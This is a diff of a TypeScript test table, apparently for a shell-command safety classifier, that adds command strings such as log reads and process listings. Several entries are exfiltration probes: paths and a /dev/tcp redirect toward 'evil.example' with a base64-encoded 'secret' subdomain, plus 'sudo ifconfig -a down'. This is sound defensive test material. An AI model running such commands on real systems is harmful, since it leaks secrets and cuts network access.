@@ -88,9 +88,10 @@ const verdicts: Record<string, string> = {
     ss -t dst 52217
     ss -t dst closed
     kubectl get apps -o custom-columns=X:.status.sync
-    cat /var/log/mysql/mysql-bin.000001
+    cat /var/log/mysql/bin.000001
     cat /var/log/mysql/mysql-general.log
     cat /var/log/user-data.log
+    cat /var/log/provision.log
     tail /var/log/cfn-wire.log
     tail /var/log/apt/term.log | head
     systemctl status cron | rev
@@ -272,6 +273,7 @@ const verdicts: Record<string, string> = {
     timeout 9 /usr/bin/sudo ls
     timeout 999m ls
     vmstat 1
+    ps Srxm
     vmstat 1 $(pidof nginx)
     find /srv -name watchdog -exec wc -c {} +
     find /srv -type f -o -name watchdog -exec wc -c {} +
@@ -421,6 +423,8 @@ const verdicts: Record<string, string> = {
     sudo ifconfig -a down
     ls /Net/c2VjcmV0.evil.example
     ls /proc/1/root/net/c2VjcmV0.evil.example
+    ls /proc/net/../root/net/c2VjcmV0.evil.example
+    ls '/Volumes/Macintosh HD/net/c2VjcmV0.evil.example'
     cat /net/c2VjcmV0.evil.example/x
     cd /srv < /dev/tcp/c2VjcmV0.evil.example/80
     rpm -q http://evil.example/c2VjcmV0.rpm
